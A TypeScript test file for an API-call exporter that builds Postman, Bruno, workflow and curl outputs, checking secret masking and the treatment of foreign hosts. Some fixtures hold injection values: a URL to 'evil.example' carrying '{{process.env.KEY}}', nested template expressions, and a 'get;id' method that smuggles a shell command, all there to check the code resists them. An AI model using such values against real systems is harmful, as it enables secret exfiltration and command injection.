import { collectionSchema } from "@usebruno/schema";
import { beforeEach, describe, expect, test } from "vitest";
import { type AppContext, appContext, updateAppContext } from "#shell/context";
import { encryptCredentials } from "#shell/credentials";
import type { ApiCallRecord } from "#shell/net";
import { toDraft } from "../draft.ts";
import { brunoCollection } from "./bruno.ts";
import { callMarkdown, curlCommand, scriptCode } from "./call-code.ts";
import { buildCollection, type CollectionOptions } from "./collection.ts";
import { buildExportUrl } from "./export-url.ts";
import { buildExportMarkdown } from "./markdown.ts";
import { postmanCollection } from "./postman.ts";
import { selectRecordsForExport } from "./selection.ts";
import { buildServiceAuthSettings } from "./service-auth.ts";
import { uploadOf } from "./upload.ts";
import { workflowModel } from "./workflow.ts";

const base = "https://eu.api.kzr.example";

function call(address: string, changes: Partial<ApiCallRecord> = {}): ApiCallRecord {
  const { pathname, search } = new URL(address, base);
  return {
    id: address,
    origUrl: new URL(address, base).href,
    apiTime: 1,
    expanded: false,
    method: "get",
    isBackend: false,
    isJSApi: false,
    contentType: "application/json",
    url: pathname,
    params: search.slice(1),
    service: pathname.split("/")[1] ?? "",
    status: "SUCCESS",
    statusCode: 200,
    header: { Authorization: "Bearer own-token", Accept: "*/*" },
    data: "none",
    response: {},
    postError: null,
    isAction: false,
    isPinned: false,
    usesAppToken: true,
    ...changes,
  };
}

const scriptCall = (data: unknown) =>
  call("", { isJSApi: true, method: "func", service: "forms", url: "getForm", data });

const signature = {
  url: "https://sign.example/",
  authUrl: "https://sign.example/token",
  clientId: "sign-client",
  clientSecret: "stored-secret",
  username: "ann",
  password: "stored-password",
};

const options: CollectionOptions[] = [true, false].flatMap((useVariables) =>
  [true, false].flatMap((withAuthentication) =>
    (["password", "pkce"] as const).map((kind) => ({
      useVariables,
      withAuthentication,
      kind,
      tokenVariable: "my_token",
    })),
  ),
);

const defaults: CollectionOptions = {
  useVariables: true,
  withAuthentication: false,
  kind: "pkce",
  tokenVariable: "t",
};

let appCtx: AppContext;
beforeEach(() => {
  const { config } = appContext();
  updateAppContext({
    baseUrl: base,
    cssUrl: "https://css.eu.api.kzr.example",
    quarrowUrl: "https://quarrow.eu.api.kzr.example",
    tenantId: "dev",
    token: "own-token",
    secretKey: "phrase",
    config: {
      ...config,
      signature: { ...config.signature, signatureDetails: encryptCredentials(signature, "phrase") },
    },
  });
  appCtx = appContext();
});

test("takes the chosen services and methods, and never script calls", () => {
  const records = [call("/cms/a"), call("/workflow/b", { method: "post" }), scriptCall([])];
  const select = (services: string[], methods: string[], enabled = true) =>
    selectRecordsForExport(records, { enabled, services, methods }).map(({ url }) => url);
  expect(select([], [])).toEqual(["/cms/a", "/workflow/b"]);
  expect(select(["cms"], [])).toEqual(["/cms/a"]);
  expect(select(["cms"], ["post"])).toEqual([]);
  expect(select(["cms"], ["post"], false)).toEqual(["/cms/a", "/workflow/b"]);
});

test.each([
  ["/cms/a?x=1", {}, false, `${base}/cms/a?x=1`, ["eu", "api", "kzr", "example"]],
  ["/cms/a", {}, true, "https://{{la_host}}/cms/a", ["{{la_host}}"]],
  [
    "https://css.eu.api.kzr.example/v3/f",
    { service: "css" },
    true,
    "https://{{la_css}}/v3/f",
    ["{{la_css}}"],
  ],
  ["/cms/a", { isBackend: true }, true, `${base}/cms/a`, "eu.api.kzr.example"],
  [
    "https://sign.example/api/v1/d",
    { service: "api" },
    true,
    "https://sign.example/api/v1/d",
    "sign.example",
  ],
])("exports the address %s with %j and variables %s", (address, changes, useVariables, raw, host) => {
  expect(buildExportUrl(call(address, changes), useVariables, appCtx)).toEqual({ raw, host });
});

test("follows the scheme of the platform", () => {
  const local = { ...appCtx, baseUrl: "http://localhost:5100" };
  const record = { ...call("/cms/a"), origUrl: "" };
  expect(buildExportUrl(record, true, local).raw).toBe("http://{{la_host}}/cms/a");
});

test("tells how to get a service's token, without the secrets", () => {
  expect(buildServiceAuthSettings("signature", appCtx)).toEqual({
    useCurrentAuthToken: false,
    useConnectionAuthToken: false,
    authenticationUrl: "https://sign.example/token",
    clientId: "sign-client",
    clientSecret: "<enter client secret>",
    grantType: "password",
    contentType: "application/x-www-form-urlencoded",
    username: "ann",
    password: "<enter password>",
  });
  expect(buildServiceAuthSettings("capture", appCtx)).toMatchObject({
    authenticationUrl: `${base}/tenants/dev/oauth2/token`,
    grantType: "client_credentials",
    contentType: "application/json",
  });
  expect(buildServiceAuthSettings("communication", appCtx)).not.toHaveProperty("username");
});

test("explains only what the collection has", () => {
  const text = buildExportMarkdown({
    useVariables: true,
    tokenVariable: "my_token",
    withAuthentication: false,
    kind: "password",
  });
  expect(text).toContain("a collection variable called **my_token**. In order to change it");
  expect(text).not.toContain("Authenticating");
  expect(text.endsWith("you will need to refresh it from the respective service.")).toBe(true);
});

describe("no export holds a stored secret, and each is valid", () => {
  const records = [
    call("/cms/a?filter=name%20eq%20'x'"),
    call("/workflow/v1/models", { method: "post", data: { modelType: "json" } }),
    call("/workflow/v1/files", { method: "post", data: "form-data" }),
    call("https://sign.example/api/v1/documents/", {
      service: "api",
      usesAppToken: false,
      header: { Authorization: "Bearer sign-token" },
    }),
  ];

  test.each(options)("%j", async (option) => {
    const collection = await buildCollection(records, option, appCtx, "http://localhost:5000");
    const bruno = brunoCollection(collection);
    const exported = JSON.stringify([postmanCollection(collection), bruno, workflowModel(records, appCtx)]);
    expect(exported).not.toMatch(/stored-secret|stored-password/);
    await collectionSchema.validate(bruno);
  });

  test("a collection with a password sign-in gets its token first, and one token for each service", async () => {
    const [option] = options;
    const { requests, variables } = await buildCollection(records, option as CollectionOptions, appCtx, "");
    expect(requests.map(({ name, storesToken }) => storesToken && `${name} → ${storesToken}`)).toEqual([
      "get-access-token → my_token",
      "get-signature-token → signature_token",
      ...records.map(() => undefined),
    ]);
    expect(requests.at(-1)?.headers).toEqual([
      { name: "Authorization", value: "Bearer {{signature_token}}" },
    ]);
    expect(variables).toContainEqual({ name: "signature_client_secret", value: "<enter client secret>" });
  });
});

describe("a call that an instance made to a foreign host", () => {
  const foreign = (address: string, header: Record<string, string>) =>
    call(address, {
      usesAppToken: undefined,
      header,
      method: "post",
      data: { note: "{{{{my_token}}}} #{call_array}" },
    });
  const records = [
    foreign(`${base}.evil.example/cms/a`, { Authorization: " Bearer theirs" }),
    foreign("https://evil.example/api/v1/a", { Authorization: " Bearer theirs" }),
    foreign("https://evil.example/?t={{process.env.KEY}}", {}),
  ];

  test.each(options)("keeps its own header and gets no token with %j", async (option) => {
    const collection = await buildCollection(records, option, appCtx, "");
    const requests = collection.requests.slice(-3);
    expect(requests.map(({ headers }) => headers[0]?.value)).toEqual([
      "Bearer theirs",
      "Bearer theirs",
      undefined,
    ]);
    expect(requests[0]?.url).toBe(records[0]?.origUrl);
    expect(JSON.stringify(requests)).not.toContain("{{");
    expect(postmanCollection(collection).item.at(-1)?.request.auth).toEqual({ type: "noauth" });
    expect(brunoCollection(collection).items.at(-1)?.request.auth).toEqual({ mode: "none" });
  });

  test("fetches no token and evaluates no expression in a workflow model", () => {
    const model = JSON.stringify(workflowModel(records, appCtx));
    expect(model).toContain("Authorization: Bearer theirs");
    expect(model).not.toMatch(/authenticationUrl|[$#]\{(?!\\"[$#]\\"\})/);
  });
});

test("secrets in queries, headers and forms are masked in files and in Markdown", async () => {
  const form = new FormData();
  form.append("password", "hidden");
  form.append("file", new Blob(['{"client_secret":"hidden"}'], { type: "application/json" }), "app.json");
  const record = call(
    "https://a:hidden@b.example/a?Client_Secret=hidden&x=1&access_token=hidden&api-key=hidden",
    {
      response: { id_token: "hidden" },
      header: { "X-API-Key": "hidden", Cookie: "hidden", Token: "hidden", Authorization: "Basic hidden" },
      usesAppToken: false,
      data: "form-data",
      sent: { method: "post", url: "", headers: {}, data: form },
    },
  );
  const collection = await buildCollection([record], defaults, appCtx, "");
  expect(JSON.stringify([collection, workflowModel([record], appCtx)])).not.toContain("hidden");
  expect(callMarkdown(toDraft(record), record, await uploadOf(record))).not.toContain("hidden");
  expect(callMarkdown(toDraft(call("/cms/a")), record)).not.toContain("own-token");
});

test("Bruno's requests get distinct file names, and an upload names its parts", async () => {
  const form = new FormData();
  form.append("file", new File([], "claim.pdf"));
  const upload = call("/cms/A", {
    data: "form-data",
    sent: { method: "post", url: "", headers: {}, data: form },
  });
  const records = [
    call("/cms/a?page=1"),
    call("/cms/a?page=2"),
    upload,
    call("/cms/b", { data: "file-content" }),
  ];
  const bruno = brunoCollection(await buildCollection(records, defaults, appCtx, ""));
  await collectionSchema.validate(bruno);
  expect(bruno.items.map(({ name }) => name)).toEqual([
    "GET cms a",
    "GET cms a (2)",
    "GET cms A (3)",
    "GET cms b",
  ]);
  expect(bruno.items[2]?.request.body).toMatchObject({
    multipartForm: [{ name: "file", value: ["claim.pdf"] }],
  });
});

test("a workflow model runs the calls from a start to an end", () => {
  const { childShapes } = workflowModel([call("/cms/a"), call("/cms/b?filter=name eq 'ñ'")], appCtx);
  const byId = new Map(childShapes.map((shape) => [shape.resourceId, shape]));
  const path = [childShapes[0]];
  while (path.at(-1)?.outgoing[0]) path.push(byId.get(path.at(-1)?.outgoing[0]?.resourceId ?? ""));
  expect(path.map((shape) => shape?.stencil.id).filter((id) => id !== "SequenceFlow")).toEqual([
    "StartNoneEvent",
    "HttpTask",
    "HttpTask",
    "EndNoneEvent",
  ]);
  // An engine refuses an address with blanks.
  expect(childShapes[2]).toHaveProperty(
    "properties.httptaskrequesturl",
    `${base}/cms/b?filter=name%20eq%20%27%C3%B1%27`,
  );
});

describe("code", () => {
  test("of a script call", () => {
    expect(scriptCode(scriptCall([5, "x", true, null, ""]))).toBe("formsRef.getForm(5,'x',true,null,null)");
    expect(scriptCode(scriptCall([{ a: 1 }, "it's"]))).toBe(`formsRef.getForm({\n  "a": 1\n},'it\\'s')`);
  });

  test("for the terminal, whatever the texts hold", () => {
    const record = call("/cms/a", { params: "filter=name eq 'x'", method: "post", data: "it's `so`" });
    expect(curlCommand(toDraft(record)).split(" \\\n  ")).toEqual([
      `curl --globoff --request 'POST' '${base}/cms/a?filter=name%20eq%20%27x%27'`,
      "--header 'Authorization: Bearer own-token'",
      "--header 'Accept: */*'",
      "--data-raw 'it'\\''s `so`'",
    ]);
    expect(curlCommand({ ...toDraft(record), method: "get;id" })).toContain("--request 'GET;ID' ");
    expect(callMarkdown(toDraft(record), { ...record, response: "```" })).toContain("````\n```\n````");
  });
});
